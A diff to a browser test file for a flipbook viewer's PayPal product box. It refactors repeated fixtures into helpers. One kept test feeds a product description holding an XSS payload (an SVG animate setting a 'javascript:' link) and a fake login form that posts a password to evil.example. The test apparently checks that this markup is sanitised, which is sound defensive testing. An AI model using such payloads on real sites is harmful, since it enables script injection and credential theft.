@@ -7,7 +7,7 @@
  */
 import { expect, test, type Page } from './fixtures.ts';
 import { findChromium } from '../scripts/chromium.mjs';
-import { openViewer } from './viewer.ts';
+import { engineLoaded, openViewer, turnTo } from './viewer.ts';
 
 type W = Record<string, any>;
 
@@ -34,6 +34,12 @@ async function sceneOf(page: Page, elements: unknown[], slide: Record<string, un
     },
     [elements, slide] as const,
   );
+}
+
+/** A buy button that opens the product box of a print, with more of the product's fields. */
+function buyButton(product: Record<string, unknown>): Record<string, unknown> {
+  const params = { productName: 'Print', price: '5.00', currency: '€', quantity: '3', imageURL: 'files/large/2.jpg', ...product };
+  return { type: 'paypalbuy', name: 'buy', left: 0, top: 0, width: 160, height: 50, caption: 'Buy', events: [{ when: 'click', action: 'paypal-box', params }] };
 }
 
 /** The element a reader's press at the centre of `name`'s box lands on belongs to `name`. */
@@ -592,18 +598,7 @@ test.describe('smaller kinds', () => {
 test.describe('the product box on a touch screen', () => {
   test.use({ hasTouch: true });
   test('a finger on the picture shows the magnifier, which follows it and goes when it lifts', async ({ page }) => {
-    await sceneOf(page, [
-      {
-        type: 'paypalbuy',
-        name: 'buy',
-        left: 0,
-        top: 0,
-        width: 160,
-        height: 50,
-        caption: 'Buy',
-        events: [{ when: 'click', action: 'paypal-box', params: { productName: 'Print', price: '5.00', currency: '€', quantity: '3', imageURL: 'files/large/2.jpg', clientEmail: 'shop@harbour.example' } }],
-      },
-    ]);
+    await sceneOf(page, [buyButton({ clientEmail: 'shop@harbour.example' })]);
     await page.getByRole('button', { name: 'Buy' }).click();
     const glass = page.locator('.paypal-glass');
     await expect(glass).toBeVisible();
@@ -628,18 +623,7 @@ test.describe('scene markup', () => {
     const description =
       '<p><b>Print</b>, signed.</p><svg width="100" height="30"><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="20">Press me</text></a></svg>' +
       '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Log in</button></form><p>Each one is numbered.</p>';
-    await sceneOf(page, [
-      {
-        type: 'paypalbuy',
-        name: 'buy',
-        left: 0,
-        top: 0,
-        width: 160,
-        height: 50,
-        caption: 'Buy',
-        events: [{ when: 'click', action: 'paypal-box', params: { productName: 'Print', price: '5.00', currency: '€', quantity: '3', imageURL: 'files/large/2.jpg', productDescription: description } }],
-      },
-    ]);
+    await sceneOf(page, [buyButton({ productDescription: description })]);
     await page.getByRole('button', { name: 'Buy' }).click();
     const body = page.locator('.paypal-body');
     await expect(body).toContainText('Print, signed.');
@@ -651,18 +635,11 @@ test.describe('scene markup', () => {
 });
 
 test.describe('the sample’s scenes', () => {
-  async function turnTo(page: Page, target: number): Promise<void> {
-    await page.evaluate((p) => (window as unknown as W).flipBook.gotoPage(p), target);
-    await page.waitForFunction((p) => {
-      const book = (window as unknown as W).flipBook;
-      return book.currentPageIndex === p && !book.flipping && book.flipPageManager.size === 0;
-    }, target);
-  }
   const player = (page: Page, n: number) => page.evaluateHandle((k) => (window as W).flipBook.pageArray[k].slider, n);
 
   test('page 16’s notice comes in as blinds and ends shown; page 18 opens dark but for the lamp, lights up, plays its theme and fades the lamp’s notice as the tours come', async ({ page }) => {
     await openViewer(page, { editor: [] });
-    await page.waitForFunction(() => typeof (window as unknown as W).Zandrel?.liveListeners === 'function');
+    await engineLoaded(page);
     await turnTo(page, 16);
     const p16 = await player(page, 16);
     await page.waitForFunction((p: any) => p.stage.index.queryByName('loft-notice')?.visible && !p.stage.dom.querySelector('.zan-grid'), p16, { timeout: 5000 });
